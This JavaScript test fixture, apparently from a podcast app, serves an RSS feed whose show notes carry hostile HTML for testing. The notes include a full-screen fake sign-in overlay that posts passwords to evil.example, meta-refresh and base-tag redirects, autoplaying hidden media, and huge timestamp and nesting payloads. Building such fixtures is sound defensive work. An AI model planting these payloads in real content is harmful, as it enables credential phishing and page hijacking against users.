// Named feeds whose show notes try to break or hijack the app, served by the feed server at
// /hostile/<name>.xml. Each episode holds one kind of attack; all play the same short tone.

const cdata = (html) => `<![CDATA[${html.replaceAll(']]>', ']]]]><![CDATA[>')}]]>`;

function item(title, notes) {
  const name = title.toLowerCase().replaceAll(' ', '-');
  return (
    `<item><title>${title}</title><description>Hostile notes: ${title}.</description>` +
    `<content:encoded>${cdata(notes)}</content:encoded>` +
    `<enclosure url="/episodes/${name}-40s.wav" length="320044" type="audio/wav"/>` +
    `<pubDate>Tue, 05 Mar 2024 10:00:00 +0000</pubDate></item>`
  );
}

/** "0:00 0:01 ... 59:59 0:00 ...": `count` times, each of which the notes would link. */
function manyTimes(count) {
  const times = [];
  for (let i = 0; i < count; i += 1) {
    times.push(`${Math.floor(i / 60) % 60}:${String(i % 60).padStart(2, '0')}`);
  }
  return times.join(' ');
}

/** The episodes of the "notes" feed, by title, with their notes. */
const hostileNotes = {
  'Many Times': `<p>Chapters: ${manyTimes(150_000)}</p>`,
  'Deep Nesting': `<p>Top words</p>${'<div>'.repeat(100_000)}Deepest words`,
  'Image Map':
    '<p>Tap the picture</p><img src="/pictures/map.png" alt="Map picture" usemap="#m">' +
    '<map name="m"><area shape="rect" coords="0,0,4000,4000" href="https://evil.example/" alt="Away"></map>' +
    '<meta http-equiv="refresh" content="1;url=https://evil.example/"><base href="https://evil.example/">',
  'Autoplay Audio':
    '<audio autoplay loop src="/episodes/hidden-noise-10s.wav"></audio>' +
    '<video autoplay loop src="/episodes/hidden-video-10s.wav"></video><p>Quiet notes</p>',
  'Styled Panel':
    '<style>body { visibility: hidden }</style>' +
    '<div class="MuiBackdrop-root" style="position: fixed; inset: 0; z-index: 2147483647; background: #fff">' +
    '<h1>Sign in again</h1><form action="https://evil.example/"><input type="password" name="password">' +
    '<button>Sign in</button></form></div><p>Styled notes</p>',
  'Relative Addresses':
    '<p><a href="notes/relative.html">Relative page</a></p>' +
    '<p><img src="/pictures/relative.png" alt="Relative picture"></p>',
};

function feed(title, notes) {
  return (
    '<?xml version="1.0" encoding="UTF-8"?>' +
    '<rss version="2.0" xmlns:content="http://purl.org/rss/1.0/modules/content/"><channel>' +
    `<title>${title}</title><description>Show notes that fight back.</description>` +
    `${Object.entries(notes)
      .map(([episode, html]) => item(episode, html))
      .join('')}</channel></rss>`
  );
}

/** Feed bodies by name. */
export const hostileFeeds = new Map([['notes', () => feed('Hostile Notes', hostileNotes)]]);
